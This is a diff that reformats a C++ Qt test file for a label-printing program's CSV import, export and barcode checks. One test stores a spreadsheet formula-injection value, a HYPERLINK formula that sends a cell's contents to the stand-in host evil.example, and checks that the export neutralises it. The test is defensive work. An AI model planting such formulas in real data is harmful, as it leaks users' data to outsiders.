@@ -67,10 +67,11 @@ class RecordFiles : public MainWindowFixture {
   QStringList StoredBySqlcipher(const QString &where = "ID>6") {
     QProcess p;
     p.start("sqlcipher", {dm->DatabasePath()});
-    p.write("PRAGMA key='8142';\n.headers off\n.mode list\n"
-            "select hex(bintype)||','||hex(demoName)||','||hex(barcode)||','||hex(labdi)||','||"
-            "hex(cName)||','||hex(danjain)||','||yesprn||','||printzan from Labeldemo where " +
-            where.toUtf8() + " order by ID;\n");
+    p.write(
+        "PRAGMA key='8142';\n.headers off\n.mode list\n"
+        "select hex(bintype)||','||hex(demoName)||','||hex(barcode)||','||hex(labdi)||','||"
+        "hex(cName)||','||hex(danjain)||','||yesprn||','||printzan from Labeldemo where " +
+        where.toUtf8() + " order by ID;\n");
     p.closeWriteChannel();
     if (!p.waitForFinished(20000)) return {"sqlcipher did not finish"};
     QStringList rows;
@@ -78,7 +79,8 @@ class RecordFiles : public MainWindowFixture {
       if (line.trimmed().isEmpty() || line.trimmed() == "ok") continue;
       const QList<QByteArray> f = line.trimmed().split(',');
       QStringList texts;
-      for (int i = 0; i < 6 && i < f.size(); ++i) texts << QString::fromUtf8(QByteArray::fromHex(f[i]));
+      for (int i = 0; i < 6 && i < f.size(); ++i)
+        texts << QString::fromUtf8(QByteArray::fromHex(f[i]));
       for (int i = 6; i < f.size(); ++i) texts << QString::fromUtf8(f[i]);
       rows << texts.join("|");
     }
@@ -98,9 +100,10 @@ TEST_F(RecordFiles, Gb18030FileWithQuotedCommasAndLineBreaksImportsExactly) {
   Import(dir.filePath("gb.csv"));
   EXPECT_NE(previewed.indexOf("GB18030"), -1) << previewed.toStdString();
   EXPECT_NE(previewed.indexOf("共有 2 条记录"), -1) << previewed.toStdString();
-  EXPECT_EQ(StoredBySqlcipher(),
-            (QStringList{"成衣类|衬衣|6901028095884|标题,带逗号|品名:衬衣\r\n第二行|单价:¥12.50；|Y|3",
-                         "成衣类|裤子 \"大号\"|123456780|-|品名:裤子|单价:30|N|0"}));
+  EXPECT_EQ(
+      StoredBySqlcipher(),
+      (QStringList{"成衣类|衬衣|6901028095884|标题,带逗号|品名:衬衣\r\n第二行|单价:¥12.50；|Y|3",
+                   "成衣类|裤子 \"大号\"|123456780|-|品名:裤子|单价:30|N|0"}));
   // The tree and the grid show the new rows at once.
   EXPECT_NE(Find("成衣类", "裤子 \"大号\""), nullptr);
   EXPECT_EQ(window->FlatduDBGrid1->model()->rowCount(), 5);
@@ -109,7 +112,8 @@ TEST_F(RecordFiles, Gb18030FileWithQuotedCommasAndLineBreaksImportsExactly) {
 
 TEST_F(RecordFiles, OneBadRowStoresNothingAndNamesTheRow) {
   QByteArray bytes = "模板名,条形码数据,打印数量\n";
-  for (int i = 0; i < 50; ++i) bytes += "t" + QByteArray::number(i) + ",6901028095884," + (i == 37 ? "abc" : "1") + "\n";
+  for (int i = 0; i < 50; ++i)
+    bytes += "t" + QByteArray::number(i) + ",6901028095884," + (i == 37 ? "abc" : "1") + "\n";
   WriteFile("bad.csv", bytes);
   Select(Find("电脑类"));
   Import(dir.filePath("bad.csv"));
@@ -153,7 +157,8 @@ TEST_F(RecordFiles, ExportThenImportGivesTheSameRows) {
 TEST_F(RecordFiles, AnExportOntoAFullDiskKeepsTheOldFileAndSaysSo) {
   const QString small = dir.filePath("small");
   const SmallFileSystem fileSystem(small, "64k");
-  if (!fileSystem.Mounted()) GTEST_SKIP() << "cannot mount a small tmpfs here: " << fileSystem.Error();
+  if (!fileSystem.Mounted())
+    GTEST_SKIP() << "cannot mount a small tmpfs here: " << fileSystem.Error();
   const QString path = small + "/标签记录.csv";
   {
     QFile old(path);
@@ -176,7 +181,8 @@ TEST_F(RecordFiles, AnExportOntoAFullDiskKeepsTheOldFileAndSaysSo) {
   EXPECT_EQ(f.readAll(), "old export\r\n");
   ASSERT_EQ(boxes.size(), 1) << boxes.join("\n").toStdString();
   EXPECT_TRUE(boxes[0].contains("导出失败") && boxes[0].contains(path)) << boxes[0].toStdString();
-  EXPECT_EQ(QDir(small).entryList(QDir::Files | QDir::Hidden), (QStringList{"filler", "标签记录.csv"}));
+  EXPECT_EQ(QDir(small).entryList(QDir::Files | QDir::Hidden),
+            (QStringList{"filler", "标签记录.csv"}));
   // Room again: the same export is written whole.
   QFile::remove(small + "/filler");
   boxes.clear();
@@ -195,8 +201,9 @@ TEST_F(RecordFiles, AnExportNeverReplacesWhatIsNotAWritableFile) {
   ASSERT_TRUE(QDir().mkdir(at));
   struct stat null {};
   // A device like /dev/null, made here (root only): /dev is only looked at.
-  const bool device = ::geteuid() == 0 && ::stat("/dev/null", &null) == 0 &&
-                      ::mknod(QFile::encodeName(at + "/null.csv").constData(), S_IFCHR | 0666, null.st_rdev) == 0;
+  const bool device =
+      ::geteuid() == 0 && ::stat("/dev/null", &null) == 0 &&
+      ::mknod(QFile::encodeName(at + "/null.csv").constData(), S_IFCHR | 0666, null.st_rdev) == 0;
   ASSERT_EQ(::mkfifo(QFile::encodeName(at + "/fifo.csv").constData(), 0600), 0);
   ASSERT_EQ(::symlink("loop2.csv", QFile::encodeName(at + "/loop1.csv").constData()), 0);
   ASSERT_EQ(::symlink("loop1.csv", QFile::encodeName(at + "/loop2.csv").constData()), 0);
@@ -226,7 +233,9 @@ TEST_F(RecordFiles, AnExportNeverReplacesWhatIsNotAWritableFile) {
   QFile kept(at + "/readonly.csv");
   ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
   EXPECT_EQ(kept.readAll(), "kept");
-  EXPECT_EQ(QDir(at).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot).size(),
+  EXPECT_EQ(QDir(at)
+                .entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot)
+                .size(),
             device ? 5 : 4);
 }
 
@@ -261,7 +270,8 @@ TEST_F(RecordFiles, WrongCheckDigitShowsRedWithTipAndIsFixedForSelectedRows) {
   EXPECT_EQ(Table("barcode", "ID<=3"),
             (QStringList{"成衣类/模板1/6901028095884", "成衣类/模板2/036000291452",
                          "成衣类/模板3/123456782"}));
-  EXPECT_TRUE(boxes.contains("提示：|已修正 2 个条形码的校验位。")) << boxes.join("\n").toStdString();
+  EXPECT_TRUE(boxes.contains("提示：|已修正 2 个条形码的校验位。"))
+      << boxes.join("\n").toStdString();
 }
 
 TEST_F(RecordFiles, PrintingWrongCheckDigitsAsksOnceAndNoKeepsEverything) {
@@ -280,16 +290,20 @@ TEST_F(RecordFiles, PrintingWrongCheckDigitsAsksOnceAndNoKeepsEverything) {
 TEST_F(RecordFiles, ExportedFormulasAndLongTextsImportBackExactly) {
   // A supplier's formula, and texts of 63 and 66 characters that the grid
   // and the editor stored but the import refused.
-  Execute("update Labeldemo set cName='=HYPERLINK(\"http://evil.example/?d=\"&C3,\"点此\")', "
-          "labdi='" + QString(63, QChar(u'标')) + "', danjain='-5' where ID=1");
-  Execute("update Labeldemo set labdi='" + QString(66, QChar('x')) + "', cName='@SUM(A1)' where ID=2");
+  Execute(
+      "update Labeldemo set cName='=HYPERLINK(\"http://evil.example/?d=\"&C3,\"点此\")', "
+      "labdi='" +
+      QString(63, QChar(u'标')) + "', danjain='-5' where ID=1");
+  Execute("update Labeldemo set labdi='" + QString(66, QChar('x')) +
+          "', cName='@SUM(A1)' where ID=2");
   Select(Find("成衣类"));
   const QString path = dir.filePath("out.csv");
   Export(path);
   QFile f(path);
   ASSERT_TRUE(f.open(QIODevice::ReadOnly));
   const QString text = QString::fromUtf8(f.readAll());
-  EXPECT_TRUE(text.contains(",\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&C3,\"\"点此\"\")\",")) << text.toStdString();
+  EXPECT_TRUE(text.contains(",\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&C3,\"\"点此\"\")\","))
+      << text.toStdString();
   EXPECT_TRUE(text.contains(",'@SUM(A1),")) << text.toStdString();
   EXPECT_TRUE(text.contains(",-5,")) << "a plain number stays a number";
   Import(path);
@@ -303,7 +317,8 @@ TEST_F(RecordFiles, ImportWarnsOfShortBarcodesAndRefusesMangledOnes) {
   WriteFile("short.csv", "模板名,条形码数据\na,6901028095884\nb,69010280958\n");
   Select(Find("成衣类"));
   Import(dir.filePath("short.csv"));
-  EXPECT_NE(warned.indexOf("第 3 行“条形码数据”：“69010280958”有 11 位数字"), -1) << warned.toStdString();
+  EXPECT_NE(warned.indexOf("第 3 行“条形码数据”：“69010280958”有 11 位数字"), -1)
+      << warned.toStdString();
   EXPECT_EQ(StoredBySqlcipher().size(), 2) << "imported all the same";
 
   WriteFile("sci.csv", "模板名,条形码数据\nc,6901028095884\nd,6.90103E+12\n");
@@ -311,7 +326,8 @@ TEST_F(RecordFiles, ImportWarnsOfShortBarcodesAndRefusesMangledOnes) {
   Import(dir.filePath("sci.csv"));
   EXPECT_TRUE(previewed.isEmpty());
   ASSERT_EQ(boxes.size(), 1);
-  EXPECT_NE(boxes[0].indexOf("第 3 行“条形码数据”：“6.90103E+12”是表格软件改成科学计数法的数字"), -1)
+  EXPECT_NE(boxes[0].indexOf("第 3 行“条形码数据”：“6.90103E+12”是表格软件改成科学计数法的数字"),
+            -1)
       << boxes[0].toStdString();
   EXPECT_EQ(StoredBySqlcipher().size(), 2);
 }
@@ -386,7 +402,8 @@ TEST_F(RecordFiles, GridAndEditorKeepTheSameRuleForTextsAsTheImport) {
   AnswerText(tooLong);
   window->BitBtn1->click();
   ASSERT_EQ(boxes.size(), 1);
-  EXPECT_EQ(boxes[0], "提示：|" + store::StoredTextProblem("bintype", tooLong) + "请改短后再保存。");
+  EXPECT_EQ(boxes[0],
+            "提示：|" + store::StoredTextProblem("bintype", tooLong) + "请改短后再保存。");
   EXPECT_TRUE(boxes[0].contains("“分类”最多 255 个字符")) << boxes[0].toStdString();
   EXPECT_EQ(Root()->childCount(), categories);
 
